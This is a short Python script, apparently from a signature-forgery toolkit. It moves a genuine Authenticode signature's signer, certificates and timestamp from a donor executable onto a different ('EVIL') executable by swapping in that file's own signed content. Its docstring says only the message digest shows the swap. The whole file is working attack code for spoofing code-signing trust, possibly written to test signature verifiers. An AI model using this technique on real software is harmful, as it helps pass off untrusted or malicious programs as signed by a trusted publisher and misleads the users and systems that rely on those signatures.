#!/usr/bin/env python3
"""Moves a genuine signature onto other code, as anyone holding one signed
file can: the signed content (the SpcIndirectData with the file's hash) of
EVIL's own signature, made with any certificate, is put in place of the
content of DONOR's signature, whose signer, certificates and time stamp stay
byte for byte; the result is written over EVIL's signature. The file's hash
then matches the content, and the signer's signature over its authenticated
attributes still verifies: only their message digest, which names the
donor's content, shows the swap.

  transplant_signature.py DONOR EVIL OUT
"""
import os
import sys

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from forge_stamp import encode, fail, pe_signature, seq, signer_fields, with_signature  # noqa: E402


def main():
    donor_path, evil_path, out_path = sys.argv[1:4]
    donor = open(donor_path, "rb").read()
    evil = open(evil_path, "rb").read()
    donor_sig = pe_signature(donor, donor_path)[3]
    optional, directory, table, evil_sig = pe_signature(evil, evil_path)
    top, parts = signer_fields(donor_sig)[:2]
    evil_parts = signer_fields(evil_sig)[1]
    if parts[2] == evil_parts[2]:
        fail("the two files have the same signed content")
    parts[2] = evil_parts[2]  # version, digest algorithms, content info, ...
    pkcs7 = seq(top[0], encode(0xA0, seq(*parts)))
    open(out_path, "wb").write(with_signature(evil, (optional, directory, table), pkcs7))


if __name__ == "__main__":
    main()
